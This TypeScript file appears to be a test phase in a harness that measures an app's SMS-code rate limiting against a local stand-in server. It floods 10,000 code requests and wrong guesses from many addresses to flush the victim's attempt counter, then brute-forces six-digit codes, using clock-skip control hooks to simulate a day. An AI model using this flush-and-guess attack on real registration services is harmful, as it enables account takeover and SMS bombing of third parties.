// The SMS flush: a code asked for the victim's number, guessed at until told to wait or spent,
// then 10,000 codes asked for other numbers and guessed wrong once each (from many addresses) to
// push the victim's count and code out, and a new code asked at once. Where the flush erases nothing the guesser waits (the
// stand-in's clock is moved on by the wait), so a day passes in a few minutes. Also: does a
// member's code, and his open QR ticket, outlast 10,000 codes and 10,000 tickets asked by others?
import { addresses, call, flood } from './net';
import { phase } from './standin';
import { control } from './app';

const waitOf = (msg: string): number => Number(/请(\d+)秒后再试/.exec(msg)?.[1] ?? 0);

export function smsPhase(dir: string, realCapS: number) {
  return phase(dir, async (s, start) => {
    start();
    const from = addresses(30);
    const floodFrom = addresses(31);
    let flushes = 0;
    /** 10,000 codes asked for other numbers, each guessed wrong once: where tables push out
     *  their oldest, the victim's code and his count of wrong codes go */
    const flushCodes = async () => {
      let k = 0;
      await flood(100, () => k < 10_000, async () => {
        const i = k++;
        const mobile = `135${String(flushes * 10_000 + i).padStart(8, '0')}`;
        const address = floodFrom();
        await call(s.url, '/api/user/getZcCode', { json: { mobile }, from: address });
        await call(s.url, '/api/user/register', { json: { mobile, password: 'secret6', code: '000000' }, from: address });
      });
      flushes += 1;
    };

    // a member's code and QR ticket beside a flood of others'
    const member = '13712340001';
    await call(s.url, '/api/user/getZcCode', { json: { mobile: member }, from: '127.0.0.1' });
    const { code } = (await control(s.url, 'smscode', { mobile: member })) as { code: string };
    const ticket = String((await call(s.url, '/api/pbxz/scuuid', { from: '127.0.0.1' })).body.uuid ?? '');
    await flushCodes();
    let k = 0;
    await flood(100, () => k++ < 10_000, () => call(s.url, '/api/pbxz/scuuid', { from: floodFrom() }));
    const codeKept = ((await control(s.url, 'smscode', { mobile: member })) as { code: string }).code === code && code !== '';
    const ticketKept = (await call(s.url, '/api/pbxz/smcx', { json: { uuid: ticket } })).body.type === 2;

    // the flush attack on the victim's number
    const victim = '13712340000';
    const t0 = Date.now();
    let skipped = 0;
    let counted = 0;
    let codes = 0;
    let flushHelped = 0;
    const skip = async (s2: number) => {
      await control(s.url, 'signinclock', { ms: s2 * 1000 });
      skipped += s2;
    };
    const guess = () => call(s.url, '/api/user/register', { json: { mobile: victim, password: 'secret6', code: String(Math.floor(Math.random() * 1e6)).padStart(6, '0') }, from: from() });
    // a flush pays when, with no wait between, a guess after it is counted
    let afterFlush = false;
    const before = flushes;
    /** the guesser's next move when refused: flush where flushing paid (or was not tried yet), else wait */
    const refused = async (waitS: number) => {
      if (flushes === before || flushHelped > 0) {
        await flushCodes();
        afterFlush = true;
      } else {
        await skip(waitS || 60);
        afterFlush = false;
      }
    };
    while ((Date.now() - t0) / 1000 + skipped < 86_400 && Date.now() - t0 < realCapS * 1000) {
      const asked = await call(s.url, '/api/user/getZcCode', { json: { mobile: victim }, from: from() });
      if (asked.body.code !== 0) {
        await refused(waitOf(String(asked.body.msg)));
        continue;
      }
      codes += 1;
      let waitS = 0;
      for (let i = 0; i < 5 && !waitS; i++) {
        const msg = String((await guess()).body.msg);
        if (msg === '验证码错误') {
          counted += 1;
          if (afterFlush) flushHelped += 1;
          afterFlush = false;
        } else waitS = waitOf(msg) || 1;
      }
      if (waitS) await refused(waitS);
    }
    const elapsed = (Date.now() - t0) / 1000 + skipped;
    return { codeKept, ticketKept, counted, codes, flushes: flushes - before, elapsedS: elapsed, perDay: (counted * 86_400) / elapsed };
  });
}
